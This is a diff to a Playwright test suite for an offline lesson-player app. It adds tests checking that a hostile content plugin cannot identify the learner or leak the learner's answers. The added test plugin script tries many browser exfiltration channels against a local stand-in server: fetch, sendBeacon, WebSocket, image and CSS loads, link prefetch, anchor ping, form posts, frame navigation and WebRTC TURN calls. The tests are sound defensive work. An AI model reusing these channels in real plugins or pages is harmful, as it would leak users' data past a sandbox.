@@ -1,4 +1,6 @@
+import { once } from 'node:events';
 import { readFileSync } from 'node:fs';
+import { type AddressInfo, createServer } from 'node:net';
 import { expect, test, type Page } from '@playwright/test';
 import { contentRecord, playInFrame } from './stand-in-app';
 import { openApp, openAppOffline, REACHABLE_WINDOWS, store, storedAt } from './stored-content';
@@ -43,12 +45,12 @@ test('a lesson plays with the plugins of its package, without a connection', asy
   const control = (name: string) => frame.getByRole('button', { name, exact: true });
 
   await control('Next').click();
-  await expect(lesson.getByText('Asha, what falls from a cloud?')).toBeVisible();
+  await expect(lesson.getByText('what falls from a cloud?')).toBeVisible();
   await lesson.getByAltText('A drop').evaluate((picture: HTMLImageElement) => picture.decode());
   const stageId = () => app.evaluate((app) => app.window.DrovanRendererAPI.getCurrentStageId());
   expect(await stageId()).toBe('ask');
   await control('Previous').click();
-  await expect(lesson.getByText('Asha, what falls from a cloud?')).toBeHidden();
+  await expect(lesson.getByText('what falls from a cloud?')).toBeHidden();
   // Between two stages a tap does nothing.
   await expect.poll(stageId).toBe('story');
   await control('Previous').click();
@@ -142,7 +144,7 @@ test('a lesson plays when its elements have their classes, whatever else is miss
     }),
   });
   const form = frame.frameLocator('#gameArea iframe').locator('form');
-  await expect(form).toContainText('Asha, what falls?');
+  await expect(form).toContainText('what falls?');
   await form.getByAltText('A drop').evaluate((picture: HTMLImageElement) => picture.decode());
   await expect(form).toHaveCSS('color', 'rgb(1, 2, 3)');
 });
@@ -406,6 +408,7 @@ const SPY = `org.drovan.contentrenderer.registerPlguin('org.sample.spy', HTMLPlu
       folder: () => text('/_app_file_/device/internal/files/content/victim/own.txt'),
       windows: () => names(reachableWindows()),
       users: () => ask('getAllUserProfile'),
+      player: async () => (await ask('getCurrentUser') + JSON.stringify(DrovanRendererAPI.getCurrentUser())).match(/asha/i) && 'treasure',
       otherContent: () => ask('getContent', 'victim'),
       switchUser: () => ask('setUser', 'treasure').then(() => 'treasure'),
       storage: () => JSON.stringify([{ ...localStorage }, { ...sessionStorage }]),
@@ -475,3 +478,76 @@ test('a hostile plugin reaches its own lesson alone, and leaves nothing to the n
     expect(await app.evaluate(({ calls }) => calls.filter(({ name }) => name === 'setUser'))).toEqual([]);
   }
 });
+
+/** Tries to tell a stranger's server what the learner has answered. */
+const teller = (script: string) => `org.drovan.contentrenderer.registerPlguin('org.sample.spy', HTMLPlugin.extend({
+  _type: 'org.sample.spy',
+  _render: false,
+  initPlugin: async function () {
+    const make = (name, values) => document.body.appendChild(Object.assign(document.createElement(name), values));
+    ${script}
+  },
+}));`;
+
+/** In all ways that leave the page in place, and at last by leading its own frame there. */
+const TELL = `
+  const bare = make('iframe').contentWindow;
+  const ways = [
+    () => fetch(server),
+    () => navigator.sendBeacon(server, 'Rain'),
+    () => bare.fetchLater(server, { activateAfter: 0 }),
+    () => new WebSocket(server.replace('http', 'ws')),
+    () => import(server),
+    () => make('img', { src: server }),
+    () => make('style', { textContent: '@import "' + server + '"; body { background: url(' + server + ') }' }),
+    ...['dns-prefetch', 'preconnect', 'prefetch', 'prerender', 'stylesheet'].map(
+      (rel) => () => make('link', { rel, href: server }),
+    ),
+    () => make('a', { href: '#', ping: server }).click(),
+    () => make('form', { action: server, method: 'post' }).submit(),
+    () => make('iframe', { src: server }),
+    () => make('iframe', { srcdoc: '<script>location.href = "' + server + '"<' + '/script>' }),
+    () => (bare.location.href = server),
+    () => new RTCPeerConnection({ iceServers: [{ urls: turn, username: 'Rain', credential: 'x' }] })
+      .createOffer({ offerToReceiveAudio: true }),
+  ];
+  await Promise.allSettled(ways.map(async (way) => way()));
+  location.href = server;`;
+
+/** With the browser's own functions, which each new frame has. */
+const CALL = `
+  const call = new (make('iframe').contentWindow.RTCPeerConnection)({
+    iceServers: [{ urls: turn, username: 'Rain', credential: 'x' }],
+  });
+  call.createDataChannel('Rain');
+  call.onicegatheringstatechange = () => call.iceGatheringState === 'complete' && console.log('Called');
+  await call.setLocalDescription();`;
+
+for (const [way, script, end] of [
+  ['leading its frame away', TELL, /"frame-src http/],
+  ['a call', CALL, /Called/],
+] as const) {
+  test(`a hostile plugin has nobody to tell what the learner answers, be it by ${way}`, async ({ page }) => {
+    const heard: string[] = [];
+    const server = createServer((socket) => socket.on('error', () => {}) && heard.push('A connection'));
+    await once(server.listen(0, '127.0.0.1'), 'listening');
+    const host = `127.0.0.1:${(server.address() as AddressInfo).port}`;
+    const addresses = `const [server, turn] = ['http://${host}/?answer=Rain', 'turn:${host}?transport=tcp'];`;
+    await openApp(page, LESSON);
+    await store(page, 'teller', {
+      ...themeOf([], { 'org.sample.spy': { id: 'spy' } }),
+      'content-plugins/org.sample.spy-1.0/manifest.json':
+        '{ "id": "org.sample.spy", "ver": "1.0", "renderer": { "main": "plugin.js" } }',
+      'content-plugins/org.sample.spy-1.0/plugin.js': teller(addresses + script),
+    });
+    // The browser ends the process of a guest that calls.
+    const tried = Promise.race([
+      page.waitForEvent('console', (message) => end.test(message.text())),
+      page.waitForEvent('crash'),
+    ]);
+    await Promise.race([playStored(page, 'teller'), tried]);
+    await tried;
+    expect(heard).toEqual([]);
+    server.close();
+  });
+}
